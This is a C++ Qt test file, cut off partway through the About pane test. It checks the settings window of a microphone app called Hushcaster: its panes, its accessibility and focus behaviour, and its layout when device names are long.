// The controller's headers first: they use a member named like Qt's emit keyword.
#include "SettingsRig.h"

#include "hushcaster/ui/MenubarPopoverView.h"
#include "hushcaster/ui/PopoverControls.h"
#include "hushcaster/ui/QtDialogs.h"
#include "hushcaster/ui/SettingsView.h"
#include "hushcaster/ui/WidgetWindowRouter.h"

#include "KeyboardTest.h"
#include "UiTest.h"

#include "platform/system/testing/ScriptedAdministratorShell.h"

#include <QAccessible>
#include <QApplication>
#include <QAbstractItemView>
#include <QComboBox>
#include <QFileDialog>
#include <QLabel>
#include <QRegularExpression>
#include <QScrollArea>
#include <QTemporaryDir>
#include <QScrollBar>
#include <QWheelEvent>
#include <QTest>

#include <gmock/gmock.h>

#include <filesystem>
#include <fstream>

#include <unistd.h>

namespace hushcaster {
namespace {

using namespace hushcaster::testing;
using ::testing::ElementsAre;

// Brings the widgets up to date with what has just been posted. A view that rebuilds itself
// replaces its children, so a widget pointer taken before this call may dangle afterwards; that is
// why the tests look controls up again by name after a change.
void settle()
{
    // One pass can post the work of the next: an update builds new widgets, whose layout requests
    // and deferred deletions are queued in turn. Three passes let such a chain run out without
    // waiting on a clock.
    for (int i = 0; i < 3; ++i) {
        QCoreApplication::processEvents();
        // processEvents() called outside an event loop leaves deleteLater() deletions pending, so
        // they are delivered explicitly. Without this, findChild could still return a control of
        // the pane that was just replaced.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }
}

// Diagnostics in which both jobs finish without a result: the export reports false and the upload
// gives no reference id. It serves the tests that don't press the diagnostics buttons.
struct NoDiagnostics final : DiagnosticsJobs {
    platform::Task<bool> exportArchive(bool) override { co_return false; }
    platform::Task<std::optional<std::string>> upload(bool) override { co_return std::nullopt; }
};

// A router that shows nothing and reports each window as closed, so a request to open one leaves a
// record of its id and puts no second window on the screen.
struct NoWindows final : WindowRouter {
    void openWindow(std::string_view id) override { opened.emplace_back(id); }
    void dismissWindow(std::string_view) override {}
    bool isOpen(std::string_view) const override { return false; }
    void activate() override {}
    std::vector<std::string> opened;
};

// A settings window over AppState in a stepped audio world with a few
// devices: a four-input interface, the built-in microphone, a loop-back
// device and the virtual microphone.
struct WindowRig : SettingsRig {
    // The devices are added before make(), so AppState starts with them present. The passive
    // updater comes last; a test that needs a real one replaces it through readFeed() before it
    // calls open().
    explicit WindowRig(bool runtime = true)
    {
        addInput("usb", "Studio Interface", 4, platform::kAudioDeviceTransportTypeUSB);
        addInput("bi", "MacBook Pro Microphone");
        addInput("lb", "Loopback Audio");
        // The virtual microphone has an input side here and an output side below, under one
        // display name but with different identifiers. The audio test expects the output side as
        // the single choice under "Route to".
        addInput("HC", "Hushcaster");
        addOutput("spk", "MacBook Pro Speakers");
        addOutput("HCout", "Hushcaster", platform::kAudioDeviceTransportTypeVirtual);
        // deviceID() gives an optional, dereferenced without a check, so "spk" has to be added
        // first.
        world.setDefaultOutputDevice(*world.deviceID("spk"));
        make(runtime);
        updater = UpdaterCoordinator::makePassive(harness.main());
    }
    // Builds and shows the window at the size the screenshots start from. Call it once per rig,
    // after the updater is final: the destructor deletes just the window stored last. The
    // callbacks capture the rig, so the window must not outlive it.
    SettingsView* open()
    {
        // The two callbacks count instead of acting, so a test can tell that a button was pressed
        // exactly once.
        window = new SettingsView({state, updater, center, authorization, [this] { ++privacyOpened; },
            [this] { ++restarts; },
            [this] {
                return AboutServices{harness.main(), harness.scheduler(), diagnostics, updater, router,
                    [] {}, {}, [] { return std::filesystem::temp_directory_path(); }, {}, {}, "1.4.2"};
            },
            {}});
        window->resize(760, 580);
        window->show();
        settle();
        return window;
    }
    // The body of a destructor runs before the members are destroyed, so the window goes while the
    // notification centre, updater and router it was given still exist. A window a test builds
    // itself can be assigned to the member to be deleted here too.
    ~WindowRig() { delete window; }
    // The user's settings name a feed file that says this: the updater, as
    // version 42 of the application, reads it. The file, removed by the test.
    std::filesystem::path readFeed(const std::string& name, const std::string& feedText)
    {
        // The process id keeps test processes that run side by side from writing the same file;
        // the name tells apart the feeds of one process.
        const auto feed = std::filesystem::path(::testing::TempDir())
            / ("hushcaster-" + name + "-" + std::to_string(::getpid()) + ".json");
        // The temporary stream is closed at the end of this statement, so the text is on disk
        // before an updater is made to read it.
        std::ofstream(feed) << feedText;
        // The address is seeded before the updater is made. The bundle below names another feed,
        // so a test that sees this file's version also shows that the user's setting wins over the
        // bundle's.
        defaults.seed(std::string(UpdaterCoordinator::kFeedURLKey), "file://" + feed.string());
        updater = UpdaterCoordinator::make({harness.main(), harness.background(), harness.scheduler(), defaults,
            nullptr,
            platform::Bundle("zip.Vellik.Hushcaster",
                {{"CFBundleVersion", std::string("42")}, {"SUFeedURL", std::string("https://build.example/none.json")}}),
            std::make_shared<platform::CapturingLogSink>()});
        return feed;
    }
    // Runs the harness's queued work first and Qt's events second, so that widgets catch up with
    // the state that work has changed. Calling settle() alone leaves the harness's queue
    // untouched, which the About test uses to look at a job halfway.
    void run()
    {
        harness.runUntilIdle();
        settle();
    }

    std::shared_ptr<UpdaterCoordinator> updater;
    NotificationCenter center;
    NoDiagnostics diagnostics;
    NoWindows router;
    SettingsView* window = nullptr;
    int privacyOpened = 0;
    int restarts = 0;
};

// The text of the labels with this object name, in the order findChildren gives. Visibility is
// asked relative to the root, so a label hidden within it is skipped even though the root itself
// need not be on screen.
QStringList texts(QWidget* root, const char* name)
{
    QStringList out;
    for (auto* l : root->findChildren<QLabel*>(name))
        if (l->isVisibleTo(root))
            out << l->text();
    return out;
}

// The window tall enough to show the whole pane, in both schemes.
void screenshots(SettingsView& window, const QString& name)
{
    // Applying a scheme can rebuild the pane, so it is settled before the pane is fetched and
    // measured. The window is left in the dark scheme, the last one applied.
    for (auto scheme : {ColorScheme::light, ColorScheme::dark}) {
        Theme::apply(&window, scheme);
        settle();
        // As tall as the pane is at the window's width, its wrapped lines
        // counted.
        QWidget* pane = window.detail()->widget();
        // sizeHint() may not count wrapped lines, and heightForWidth() is -1 for a widget whose
        // height does not depend on its width; the larger of the two covers both. A hint of 640
        // with a wrapped height of 700 gives a window 700 tall, while a pane of 400 keeps it at
        // 580.
        const int tall = std::max(pane->sizeHint().height(), pane->heightForWidth(pane->width()));
        window.resize(760, std::max(580, tall));
        settle();
        screenshot(window, name, scheme);
    }
    // Back to the size open() uses, so that checks after the pictures see the usual layout.
    window.resize(760, 580);
}

TEST(SettingsView, SidebarIdentifiersAndNotes)
{
    WindowRig rig;
    auto* w = rig.open();
    EXPECT_EQ(w->objectName(), "settings.root");
    EXPECT_EQ(w->windowTitle(), "Hushcaster Settings");
    EXPECT_EQ(w->minimumSize(), QSize(720, 560));
    QStringList rows;
    // Identifier and label are joined into one string per row, so the single comparison below
    // covers both along with the order and the number of rows.
    for (auto* row : w->findChildren<SidebarRow*>())
        rows << row->objectName() + "=" + row->text();
    EXPECT_EQ(rows, (QStringList{"settings.section.general=General", "settings.section.permissions=Permissions",
                        "settings.section.audio=Audio", "settings.section.airpods=AirPods",
                        "settings.section.about=About & Support"}));
    EXPECT_TRUE(w->notes().isEmpty());
    EXPECT_EQ(texts(w->pane(), "pane.title"), QStringList{"General"});

    // The messages are set in the reverse of the order expected below, which shows that the notes
    // are ordered by their kind and not by when they arrived.
    rig.onMain([&] {
        rig.state->setDriverUpdateMessage("Installing the microphone driver update…");
        rig.state->setVpioRecoveryPaused(true);
        rig.state->setPipelineStartWarning(
            "Audio is taking longer than expected to start. Close other microphone apps. If it does not recover, "
            "quit and reopen Hushcaster.");
    });
    settle();
    ASSERT_EQ(w->notes().size(), 3);
    EXPECT_TRUE(w->notes()[0].startsWith("Audio is taking longer"));
    EXPECT_EQ(w->notes()[1].toStdString(), SettingsModel::kEchoRecoveryNote);
    EXPECT_EQ(w->notes()[2], "Installing the microphone driver update…");
    screenshots(*w, "settings-notes");
    rig.onMain([&] { rig.state->setVpioRecoveryPaused(false); });
    settle();
    // Clearing one cause takes away its own note and leaves the two others.
    EXPECT_EQ(w->notes().size(), 2);
}

TEST(SettingsView, SectionsComeFromTheSidebarAndTheNotificationAndStartAfresh)
{
    WindowRig rig;
    auto* w = rig.open();
    // A failed login-item change shows its text under Startup...
    rig.loginItem.registerError = "The operation couldn't be completed.";
    // Starts from a known off, so that the click asks for registration, the step that was just
    // told to fail.
    rig.onMain([&] { rig.state->applyLaunchAtLogin(false); });
    settle();
    auto* login = w->pane()->findChild<QWidget*>("row.Launch at login")->findChild<SwitchToggle*>();
    ASSERT_NE(login, nullptr);
    EXPECT_FALSE(login->isOn());
    QTest::mouseClick(login, Qt::LeftButton);
    rig.run();
    // The failure changes the pane, which may have replaced the switch, so the earlier pointer is
    // not used again.
    login = w->pane()->findChild<QWidget*>("row.Launch at login")->findChild<SwitchToggle*>();
    EXPECT_FALSE(login->isOn()); // the switch shows AppState, not the click
    EXPECT_THAT(texts(w->pane(), "text"), ::testing::Contains(
                                              "Couldn't update Login Items: The operation couldn't be completed."));

    // ...and is gone when the section is shown again.
    QTest::mouseClick(w->sidebarRow(SettingsSection::airpods), Qt::LeftButton);
    settle();
    EXPECT_EQ(texts(w->pane(), "pane.title"), QStringList{"AirPods"});
    // The payload must be a SettingsSection. A string is ignored even when it spells a section's
    // name, and the AirPods section stays selected.
    rig.center.post(kOpenSettingsSectionNotification, std::string("general")); // not a section: ignored
    settle();
    EXPECT_EQ(w->model().section(), SettingsSection::airpods);
    rig.center.post(kOpenSettingsSectionNotification, SettingsSection::general);
    settle();
    EXPECT_EQ(texts(w->pane(), "pane.title"), QStringList{"General"});
    // Going back to General by notification must not bring the earlier error back: the message
    // belongs to one visit of the section.
    EXPECT_TRUE(texts(w->pane(), "text").isEmpty());
}

TEST(SettingsView, GeneralPane)
{
    WindowRig rig;
    auto* w = rig.open();
    auto* dock = w->pane()->findChild<QWidget*>("row.Show in Dock")->findChild<SwitchToggle*>();
    QTest::mouseClick(dock, Qt::LeftButton);
    rig.run();
    EXPECT_TRUE(rig.state->showInDock());
    EXPECT_TRUE(w->pane()->findChild<QWidget*>("row.Show in Dock")->findChild<SwitchToggle*>()->isOn());
    auto* menuBar = w->pane()->findChild<QWidget*>("row.Show in menu bar")->findChild<SwitchToggle*>();
    EXPECT_TRUE(menuBar->isOn());
    // The menu bar switch is shown on but can't be turned off from here. The keyboard test below
    // has to allow for it, as a disabled control is no Tab stop.
    EXPECT_FALSE(menuBar->isEnabled());
    auto* theme = w->pane()->findChild<QWidget*>("row.Theme")->findChild<SegmentedControl*>();
    // The segments are numbered from 0 in the order Auto, Light, Dark, so segment 2 is Dark. The
    // click is aimed through the control at the middle of that segment.
    QTest::mouseClick(theme, Qt::LeftButton, {}, theme->segmentRect(2).center());
    rig.run();
    EXPECT_EQ(rig.state->appearance(), AppStateAppearance::dark);
    screenshots(*w, "settings-general");
}

// Every control of the General pane is reached by Tab, named, shows its
// state to assistive technologies, works from the keyboard and draws a
// focus ring while it has focus.
TEST(SettingsView, TheKeyboardReachesEveryControlAndEachIsNamed)
{
    WindowRig rig;
    auto* w = rig.open();
    // The order holds pointers into the pane as it is now. The checks against it come before the
    // first key press, since a rebuilt pane would no longer be made of these widgets.
    const auto order = tabOrder(*w);
    for (auto* control : w->pane()->findChildren<QAbstractButton*>()) {
        if (!control->isVisibleTo(w))
            continue;
        SCOPED_TRACE(control->metaObject()->className() + (" " + accessible(control).name.toStdString()));
        // A disabled control is excused from the Tab order but not from having a name, which the
        // next check asks of it as well.
        EXPECT_TRUE(contains(order, control) || !control->isEnabled()) << "reached by Tab";
        EXPECT_FALSE(accessible(control).name.isEmpty());
    }
    for (auto* row : w->findChildren<SidebarRow*>())
        EXPECT_TRUE(contains(order, row)) << row->text().toStdString();
    const auto general = accessible(w->sidebarRow(SettingsSection::general));
    EXPECT_EQ(general.name, "General");
    EXPECT_TRUE(general.checkable && general.checked);
    EXPECT_FALSE(accessible(w->sidebarRow(SettingsSection::audio)).checked);

    // The segmented picker: each segment named by its label and checked when
    // selected; Space selects, Left and Right move.
    auto* theme = w->pane()->findChild<QWidget*>("row.Theme")->findChild<SegmentedControl*>();
    EXPECT_EQ(accessible(theme).name, "Theme");
    QStringList names;
    for (int i = 0; i < 3; ++i) {
        names << accessible(theme->segment(i)).name;
        EXPECT_TRUE(contains(order, theme->segment(i)));
        // Comparing with selectedIndex() checks both sides at once: the selected segment must say
        // it is checked, and the two others must say they are not.
        EXPECT_EQ(accessible(theme->segment(i)).checked, i == theme->selectedIndex());
    }
    EXPECT_EQ(names, (QStringList{"Auto (system)", "Light", "Dark"}));
    // Segment 1 is Light, which differs from the starting choice, so the state below can only come
    // from the key press.
    theme->segment(1)->setFocus(Qt::TabFocusReason);
    QTest::keyClick(theme->segment(1), Qt::Key_Space);
    rig.run();
    EXPECT_EQ(rig.state->appearance(), AppStateAppearance::light);
    // The control is fetched and focused again because the change of appearance may have replaced
    // it. Right then moves from segment 1 to segment 2, from Light to Dark.
    theme = w->pane()->findChild<QWidget*>("row.Theme")->findChild<SegmentedControl*>();
    theme->segment(1)->setFocus(Qt::TabFocusReason);
    QTest::keyClick(theme->segment(1), Qt::Key_Right);
    rig.run();
    EXPECT_EQ(rig.state->appearance(), AppStateAppearance::dark);

    // The switch: named by its row, on or off as the model is, flipped by Space.
    auto* dock = w->pane()->findChild<QWidget*>("row.Show in Dock")->findChild<SwitchToggle*>();
    EXPECT_EQ(accessible(dock).name, "Show in Dock");
    EXPECT_TRUE(accessible(dock).checkable);
    EXPECT_FALSE(accessible(dock).checked);
    EXPECT_TRUE(drawsAFocusRing(*dock));
    QTest::keyClick(dock, Qt::Key_Space);
    rig.run();
    EXPECT_TRUE(rig.state->showInDock());
    dock = w->pane()->findChild<QWidget*>("row.Show in Dock")->findChild<SwitchToggle*>();
    // The new state is read from a freshly found switch, after the model has changed, so this
    // checks the way back from AppState to assistive technologies.
    EXPECT_TRUE(accessible(dock).checked);

    // The focus ring, seen.
    theme = w->pane()->findChild<QWidget*>("row.Theme")->findChild<SegmentedControl*>();
    theme->segment(0)->setFocus(Qt::TabFocusReason);
    settle();
    for (auto scheme : {ColorScheme::light, ColorScheme::dark}) {
        Theme::apply(w, scheme);
        settle();
        // A new scheme can replace the segment that had focus, so focus is given again after the
        // pane has settled and before the picture is taken.
        w->pane()->findChild<QWidget*>("row.Theme")->findChild<SegmentedControl*>()->segment(0)->setFocus(
            Qt::TabFocusReason);
        settle();
        screenshot(*w, "settings-focus-ring", scheme);
    }
}

TEST(SettingsView, PermissionsPane)
{
    WindowRig rig;
    // Set before the window opens, so the first state shown is already the refusal.
    rig.authorization.status = platform::AVAuthorizationStatus::denied;
    auto* w = rig.open();
    w->model().select(SettingsSection::permissions);
    settle();
    auto pills = w->pane()->findChildren<StatusPill*>();
    ASSERT_EQ(pills.size(), 2);
    // The first pill belongs to microphone access, the one permission the test refuses; the second
    // stays granted, so the two rows are shown not to share a status.
    EXPECT_EQ(pills[0]->status(), PermissionStatus::denied);
    EXPECT_EQ(pills[1]->status(), PermissionStatus::granted);
    auto* open = w->pane()->findChild<QWidget*>("row.Microphone access")->findChild<LinkButton*>();
    ASSERT_NE(open, nullptr);
    EXPECT_EQ(open->text(), "Open System Settings");
    QTest::mouseClick(open, Qt::LeftButton);
    // No run() is needed before this check: the button calls the callback within the click itself.
    EXPECT_EQ(rig.privacyOpened, 1);
    screenshots(*w, "settings-permissions");

    // Granted in the system settings: the pill follows within 1.5 s.
    rig.authorization.status = platform::AVAuthorizationStatus::authorized;
    // The change is noticed in real time, not in the harness's stepped time, so the test has to
    // wait. qWaitFor returns as soon as the condition holds; the 10 s limit is there for slow
    // machines. The pill is looked up on each try because the pane may be rebuilt meanwhile.
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return w->pane()->findChildren<StatusPill*>()[0]->status() == PermissionStatus::granted; }, 10000));
}

TEST(SettingsView, AudioPane)
{
    WindowRig rig;
    auto* w = rig.open();
    rig.onMain([&] {
        // "usb" is attached and "gone" is not, so the list holds a present and an absent
        // microphone, and both must be movable.
        rig.state->setMicTierList({{"usb", "Studio Interface"}, {"gone", "Conference Headset"}});
        rig.state->setSelectedAEC(AppStateAECMode::off);
        rig.state->setInputChannelSelection(InputChannelSelection::mono(1));
    });
    w->model().select(SettingsSection::audio);
    settle();
    auto* route = w->pane()->findChild<QWidget*>("row.Route to")->findChild<QComboBox*>();
    ASSERT_NE(route, nullptr);
    // The rig has two outputs, and the speakers are left out: just the virtual device can be
    // routed to.
    EXPECT_EQ(route->count(), 1);
    EXPECT_EQ(route->currentText(), "Hushcaster");
    auto* channels = w->pane()->findChild<QWidget*>("row.Capture channels")->findChild<QComboBox*>();
    ASSERT_NE(channels, nullptr);
    // Channels count from 0 in the state and from 1 on screen, so mono(1) reads "Input 2". The
    // four-input interface gives seven choices in the pop-up.
    EXPECT_EQ(channels->currentText(), "Input 2");
    EXPECT_EQ(channels->count(), 7);
    screenshots(*w, "settings-audio");

    // Tier-list editing through the buttons, named for what they do.
    QStringList buttons;
    // The row's object name holds its rank and two spaces before the device name. It changes as
    // the list is edited, so the later lookups use the rank the row has at that moment.
    for (auto* b : w->pane()->findChild<QWidget*>("row.1.  Studio Interface")->findChildren<IconButton*>())
        buttons << accessible(b).name + "/" + b->accessibleDescription();
    EXPECT_EQ(buttons, (QStringList{"Move up/1.  Studio Interface", "Move down/1.  Studio Interface",
                           "Remove/1.  Studio Interface"}));
    // A pop-up is named by its row; assistive technologies read its choice.
    channels = w->pane()->findChild<QWidget*>("row.Capture channels")->findChild<QComboBox*>();
    EXPECT_EQ(channels->accessibleName(), "Capture channels");
    EXPECT_EQ(QAccessible::queryAccessibleInterface(channels)->text(QAccessible::Value), "Input 2");
    auto* down = w->pane()->findChild<QWidget*>("row.1.  Studio Interface")->findChild<IconButton*>("chevron.down");
    QTest::mouseClick(down, Qt::LeftButton);
    rig.run();
    // Moving the first of two entries down swaps them: usb, gone becomes gone, usb.
    EXPECT_EQ(rig.state->micTierList()[0].uid, "gone");
    auto* add = w->pane()->findChild<QWidget*>("row.MacBook Pro Microphone")->findChild<LinkButton*>();
    QTest::mouseClick(add, Qt::LeftButton);
    rig.run();
    EXPECT_EQ(rig.state->micTierList().size(), 3u);
    // An added microphone moves from the available devices to the tier list. There its row carries
    // a rank in its name, so the plain name must no longer be found.
    EXPECT_EQ(w->pane()->findChild<QWidget*>("row.MacBook Pro Microphone"), nullptr);
    // Removed from the keyboard: the row goes with its focused button, and
    // focus stays in the pane on the control that took the row's place.
    QWidget* remove = nullptr;
    // The button is found by its description, which begins with the rank. Number 3 is the
    // microphone just added, the last in the list, so no row below can simply move up to take the
    // focus.
    for (auto* b : w->pane()->findChildren<IconButton*>())
        if (b->accessibleName() == "Remove" && b->accessibleDescription().startsWith("3."))
            remove = b;
    ASSERT_NE(remove, nullptr);
    remove->setFocus(Qt::TabFocusReason);
    QTest::keyClick(remove, Qt::Key_Space);
    rig.run();
    EXPECT_EQ(rig.state->micTierList().size(), 2u);
    // The focused button is destroyed with its row. Focus lost to nothing, or left on a hidden or
    // disabled control, would strand a keyboard user, hence the checks on where it has gone.
    QWidget* focused = w->focusWidget();
    ASSERT_NE(focused, nullptr);
    EXPECT_TRUE(w->pane()->isAncestorOf(focused) && focused->isEnabled() && focused->isVisibleTo(w))
        << focused->metaObject()->className();
    auto* restart = w->pane()->findChild<QWidget*>("row.Restart virtual mic")->findChild<LinkButton*>();
    QTest::mouseClick(restart, Qt::LeftButton);
    EXPECT_EQ(rig.restarts, 1);
    // The channel pop-up writes the choice.
    channels = w->pane()->findChild<QWidget*>("row.Capture channels")->findChild<QComboBox*>();
    channels->setCurrentIndex(5);
    // QComboBox sends activated() for a user's choice and not for setCurrentIndex(), so the signal
    // is sent by hand. Index 5 of the seven choices is stereoPair(0).
    Q_EMIT channels->activated(5);
    rig.run();
    EXPECT_EQ(rig.state->inputChannelSelection(), InputChannelSelection::stereoPair(0));
}

// A wheel turned over a closed pop-up leaves the setting alone and passes
// the wheel on, to the pane that scrolls; Up and Down on a focused pop-up
// open it and leave the setting alone.
TEST(SettingsView, AWheelOrAnArrowOnAPopUpLeavesTheSettingAlone)
{
    WindowRig rig;
    auto* w = rig.open();
    rig.onMain([&] {
        rig.state->setMicTierList({{"usb", "Studio Interface"}});
        rig.state->setSelectedAEC(AppStateAECMode::off);
    });
    w->model().select(SettingsSection::audio);
    settle();
    // Kept from before the input and compared at the end, because an unchanged pop-up alone would
    // not prove that nothing was written to the state.
    const auto engine = rig.state->selectedEngine();
    const auto channels = rig.state->inputChannelSelection();
    for (const char* row : {"row.Denoiser engine", "row.Capture channels"}) {
        SCOPED_TRACE(row);
        ASSERT_NE(w->pane()->findChild<QWidget*>(row), nullptr);
        auto* picker = w->pane()->findChild<QWidget*>(row)->findChild<QComboBox*>();
        ASSERT_NE(picker, nullptr);
        // With a single entry the index could not move and the checks below would pass whatever
        // the wheel did.
        ASSERT_GT(picker->count(), 1);
        const int index = picker->currentIndex();
        const QPoint at = picker->rect().center();
        // Two notches in the same direction, 120 units each, so that one step can't be undone by
        // the next and go unnoticed.
        for (int delta : {-120, -120}) {
            QWheelEvent wheel(at, picker->mapToGlobal(at), {}, {0, delta}, Qt::NoButton, Qt::NoModifier,
                Qt::NoScrollPhase, false);
            // sendEvent() delivers before it returns, so the accepted flag can be read on the next
            // line. The event is sent without a button or modifier, as a plain turn of the wheel.
            QApplication::sendEvent(picker, &wheel);
            EXPECT_FALSE(wheel.isAccepted()) << "left to the parents";
        }
        rig.run();
        picker = w->pane()->findChild<QWidget*>(row)->findChild<QComboBox*>();
        EXPECT_EQ(picker->currentIndex(), index);
        // Both directions are tried, as the first entry has nothing above it and the last has
        // nothing below: one key alone could leave the index unchanged for that reason.
        for (auto key : {Qt::Key_Down, Qt::Key_Up, Qt::Key_Down}) {
            picker->setFocus(Qt::TabFocusReason);
            QTest::keyClick(picker, key);
            EXPECT_TRUE(picker->view()->isVisible()) << "the arrow opened the pop-up";
            // Closed again before the next key, which would otherwise go to a pop-up that is
            // already open and prove nothing about opening it.
            picker->hidePopup();
            rig.run();
            picker = w->pane()->findChild<QWidget*>(row)->findChild<QComboBox*>();
            EXPECT_EQ(picker->currentIndex(), index);
        }
    }
    EXPECT_EQ(rig.state->selectedEngine(), engine);
    EXPECT_EQ(rig.state->inputChannelSelection(), channels);
}

// A long device name wraps in its row, at spaces or, without any (as
// PipeWire names devices), anywhere: every control of the Audio pane and its
// microphone section stays in view at the default width, and so does every
// line of text.
TEST(SettingsView, ALongDeviceNameLeavesTheControlsInView)
{
    struct Case {
        const char* screenshot;
        std::string pinned;    // in the tier list, pinned
        std::string available; // under "Available devices"
    };
    const Case cases[] = {
        {"settings-audio-long-name",
            "Studio Interface With A Rather Long Product Name From Its Maker (Channels 1 and 2, USB-C)",
            "Conference Room Speakerphone With A Rather Long Product Name (Channels 1 and 2)"},
        {"settings-audio-spaceless-name",
            "alsa_input.usb-Generic_USB_Audio_Device_Studio_Edition_0123456789ABCDEF-00.multichannel-input",
            "alsa_input.usb-Generic_USB_Audio_Device_Studio_Edition_0123456789ABCDEF-01.analog-stereo"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.screenshot);
        // A fresh rig per case, destroyed with its window at the end of the round, so the names of
        // one case can't linger in the next.
        WindowRig rig;
        rig.addInput("long", c.pinned, 2);
        rig.addInput("long2", c.available);
        // The rig's constructor has already made AppState, so the two devices added since have to
        // be announced.
        rig.refresh();
        rig.onMain([&] {
            rig.state->setMicTierList({{"long", c.pinned}});
            // Pinning makes the long name appear a second time, in the "Locked to" subtitle, so a
            // long run of text is tested as well as a row title.
            rig.state->setMicSelectionMode(AppState::MicSelectionMode::pinned("long"));
        });
        auto* w = rig.open();
        w->model().select(SettingsSection::audio);
        settle();
        // These checks make sure the long names are really on screen. Without them the
        // measurements below could pass on a pane that shows neither.
        ASSERT_EQ(rig.state->selectedInputUID(), std::optional<std::string>("long"));
        ASSERT_NE(w->pane()->findChild<QWidget*>(QString::fromStdString("row.1.  " + c.pinned)), nullptr);
        ASSERT_NE(w->pane()->findChild<QWidget*>(QString::fromStdString("row." + c.available)), nullptr);
        EXPECT_THAT(texts(w->pane(), "subtitle"),
            ::testing::Contains(QString::fromStdString("Locked to " + c.pinned + ".")));
        auto* viewport = w->detail()->viewport();
        // A content widget no wider than its viewport means there is nothing to scroll to
        // sideways.
        EXPECT_LE(w->detail()->widget()->width(), viewport->width());
        // Maps the right edge into the viewport's coordinates. In a viewport 560 wide, a control
        // at 500 with a width of 60 ends at 560 and passes; one a pixel wider does not.
        auto inView = [&](QWidget* x) { return x->mapTo(viewport, QPoint(x->width(), 0)).x() <= viewport->width(); };
        int rights = 0;
        for (auto* right : w->pane()->findChildren<QWidget*>("right")) {
            if (!right->isVisibleTo(w))
                continue;
            ++rights;
            EXPECT_TRUE(inView(right)) << right->parentWidget()->objectName().toStdString();
        }
        // Guards the loop above: if the object name changed or the rows were hidden, it would
        // check nothing and pass.
        EXPECT_GT(rights, 7);
        for (const char* name : {"title", "subtitle"})
            for (auto* l : w->pane()->findChildren<QLabel*>(name)) {
                if (!l->isVisibleTo(w))
                    continue;
                // The edge check catches text that runs out at the side; the height check after it
                // catches a label that wrapped but was not given room for its last line.
                EXPECT_TRUE(inView(l)) << l->text().toStdString();
                // Every line is drawn: the label is as tall as its wrapped text.
                EXPECT_GE(l->height(), l->heightForWidth(l->width())) << l->text().toStdString();
            }
        screenshots(*w, c.screenshot);
    }
}

TEST(SettingsView, AudioPaneWithoutADriver)
{
    // The plain rig is used because WindowRig brings the virtual device along. Here there is an
    // output but no driver and no microphone.
    SettingsRig rig;
    rig.addOutput("spk", "MacBook Pro Speakers");
    rig.make();
    NotificationCenter center;
    NoDiagnostics diagnostics;
    NoWindows router;
    // Built without an updater and with empty callbacks, so the Audio pane has to show itself
    // without them. The window is declared after the rig and the notification centre and so is
    // destroyed before them.
    SettingsView w({rig.state, nullptr, center, rig.authorization, {}, {}, {}, {}});
    w.model().select(SettingsSection::audio);
    w.resize(760, 580);
    w.show();
    settle();
    auto* route = w.pane()->findChild<QWidget*>("row.Route to")->findChild<QComboBox*>();
    // With no driver the pop-up is not left empty: its one entry is the offer to install it, and
    // it is also the current text.
    ASSERT_EQ(route->count(), 1);
    EXPECT_EQ(route->itemText(0), "Install Hushcaster driver");
    EXPECT_EQ(route->currentText(), "Install Hushcaster driver");
    EXPECT_THAT(texts(w.pane(), "title"), ::testing::Contains("No mics ranked yet"));
    screenshots(w, "settings-audio-empty");
}

TEST(SettingsView, AirPodsPane)
{
    WindowRig rig;
    // Made the default output before the window opens, so the pane finds AirPods connected and
    // just the switch is missing for "Connected and active."
    rig.world.setDefaultOutputDevice(rig.addOutput("ap", "AirPods Pro", platform::kAudioDeviceTransportTypeBluetooth));
    auto* w = rig.open();
    w->model().select(SettingsSection::airpods);
    settle();
    auto* toggle = w->pane()->findChild<SwitchToggle*>();
    QTest::mouseClick(toggle, Qt::LeftButton);
    rig.run();
    EXPECT_TRUE(rig.state->airpodsMuteControlEnabled());
    EXPECT_EQ(w->pane()->findChild<StatusPill*>()->status(), PermissionStatus::granted);
    EXPECT_THAT(texts(w->pane(), "subtitle"), ::testing::Contains("Connected and active."));
    screenshots(*w, "settings-airpods");
}

// Diagnostics in which both jobs succeed; the upload's reference id is what the About pane must
// show at the end.
struct OneUpload final : DiagnosticsJobs {
    platform::Task<bool> exportArchive(bool) override { co_return true; }
    platform::Task<std::optional<std::string>> upload(bool) override { co_return std::string("HC-7Q2X"); }
};

TEST(SettingsView, AboutPane)
{
    WindowRig rig;
    OneUpload jobs;
    // Built here because open() would pass the rig's diagnostics, whose upload fails. Assigning it
    // to the rig below hands over its deletion.
    auto* w = new SettingsView({rig.state, rig.updater, rig.center, rig.authorization, {}, {}, [&] {
                                      return AboutServices{rig.harness.main(), rig.harness.scheduler(), jobs,
                                          rig.updater, rig.router, [] {}, {}, {}, {}, {}, "1.4.2"};
                                  },
        {}});
    rig.window = w;
    w->resize(760, 580);
    w->show();
    rig.center.post(kOpenSettingsSectionNotification, SettingsSection::about);
    settle();
    // At the window's smallest, scrolled down to "Send": the pane stays where
    // it is while the job's status line comes and goes.
    w->resize(w->minimumSize());
    settle();
    EXPECT_EQ(w->minimumSize(), QSize(720, 560));
    // The scroll bar belongs to the scroll area and not to the pane, so this pointer stays good
    // while the pane is rebuilt.
    auto* bar = w->detail()->verticalScrollBar();
    bar->setValue(bar->maximum());
    settle();
    const int scrolled = bar->value();
    // At the smallest size the pane must really scroll; at 0 the later comparisons of the position
    // would say nothing.
    ASSERT_GT(scrolled, 0);
    auto* send = w->pane()->findChild<QWidget*>("row.Send full logs")->findChild<LinkButton*>();
    send->setFocus(Qt::TabFocusReason);
    QTest::keyClick(send, Qt::Key_Space);
    // Deliberately not run(): the harness's queue stays where it is, so the upload has begun but
    // not finished and the pane can be examined in between.
    settle();
    // The status line makes the pane taller, so the position may grow to keep it in view but must
    // not jump back towards the top.
    EXPECT_GE(bar->value(), scrolled);
    // Send comes back disabled while the job runs, and the other diagnostics
    // buttons with it: focus goes to the nearest control that can take it,
    // in the pane, where the next Tab goes on from.
    auto* contact = w->pane()->findChild<QWidget*>("row.Contact support")->findChild<LinkButton*>();
    EXPECT_FALSE(w->pane()->findChild<QWidget*>("row.Send full logs")->findChild<LinkButton*>()->isEnabled());
    EXPECT_EQ(w->focusWidget(), contact);
    // Looks the label up on each call, as a rebuild replaces it. The prefix "Up" fits both
    // "Uploading…" and "Uploaded".
    auto status = [&] {
        for (auto* l : w->pane()->findChildren<QLabel*>("text"))
            if (l->isVisibleTo(w) && l->text().startsWith("Up"))
                return l;
        return static_cast<QLabel*>(nullptr);
    };
    ASSERT_NE(status(), nullptr);
